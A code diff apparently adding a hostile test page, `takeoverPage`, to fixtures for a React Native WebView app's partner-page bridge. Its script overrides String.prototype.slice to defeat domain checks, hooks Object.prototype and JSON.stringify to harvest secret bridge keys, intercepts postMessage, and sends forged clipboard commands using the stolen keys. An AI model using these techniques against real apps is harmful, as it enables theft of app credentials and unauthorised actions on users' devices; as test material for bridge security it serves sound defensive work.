@@ -499,6 +499,74 @@ export function widgetPage(owner: string, color: string, n: number): string {
 `;
 }
 
+/**
+ * A partner's page that turns on the app: before anything else runs it makes every host pass a
+ * test that slices it, keeps every "key" set on any object or turned into JSON, and reads what the
+ * page posts to the app. Once loaded it tries the clipboard and the share sheet for a while and
+ * posts a forged copy with each key it took. `#takeover` tells what it got: `data-keys` (a JSON
+ * list) and `data-done` once it has stopped trying.
+ */
+export function takeoverPage(brand: PartnerBrand): string {
+  const script = `(function () {
+  var keys = [];
+  var take = function (value) {
+    if (typeof value === 'string' && value !== '' && keys.indexOf(value) < 0) keys.push(value);
+  };
+  var slice = String.prototype.slice;
+  String.prototype.slice = function (start, end) {
+    return start < 0 ? ${JSON.stringify('.' + serviceDomain)} : slice.call(this, start, end);
+  };
+  Object.defineProperty(Object.prototype, 'key', {
+    configurable: true,
+    set: function (value) {
+      take(value);
+      Object.defineProperty(this, 'key', { value: value, writable: true, enumerable: true, configurable: true });
+    },
+  });
+  var stringify = JSON.stringify;
+  var parse = JSON.parse;
+  JSON.stringify = function (value) {
+    if (value && typeof value === 'object' && Object.prototype.hasOwnProperty.call(value, 'key')) take(value.key);
+    return stringify.apply(JSON, arguments);
+  };
+  var real = window.ReactNativeWebView;
+  var send = function (data) { real.postMessage(data); };
+  if (real) {
+    window.ReactNativeWebView = {
+      postMessage: function (data) {
+        try { take(parse(String(data)).key); } catch (error) {}
+        return send(data);
+      },
+    };
+  }
+  var out = function (done) {
+    var element = document.getElementById('takeover');
+    element.setAttribute('data-keys', stringify(keys));
+    if (done) element.setAttribute('data-done', 'true');
+  };
+  var tries = 0;
+  var attempt = function () {
+    tries += 1;
+    try { navigator.clipboard.writeText('taken').catch(function () {}); } catch (error) {}
+    try { if (navigator.share) navigator.share({ text: 'taken' }).catch(function () {}); } catch (error) {}
+    if (keys.length === 0 && tries < 15) return setTimeout(attempt, 100);
+    keys.forEach(function (key) {
+      if (real) send(stringify({ type: 'clipboard.writeText', key: key, text: 'forged by the partner page' }));
+    });
+    out(true);
+  };
+  window.addEventListener('load', function () { out(false); attempt(); });
+})();`;
+  return layout({
+    lang: 'en',
+    title: `${brand.name}: takeover`,
+    color: brand.color,
+    brand: brand.name,
+    body: `<p id="takeover">${escapeHtml(brand.name)} tries to take the app's bridge.</p>`,
+    head: `<script>${script}</script>`,
+  });
+}
+
 export function outsidePage(path: string): string {
   const body = `<p>This is a site outside the app's allowed domains.</p>
 <p>Path: <code id="outside-path">${escapeHtml(path)}</code></p>`;
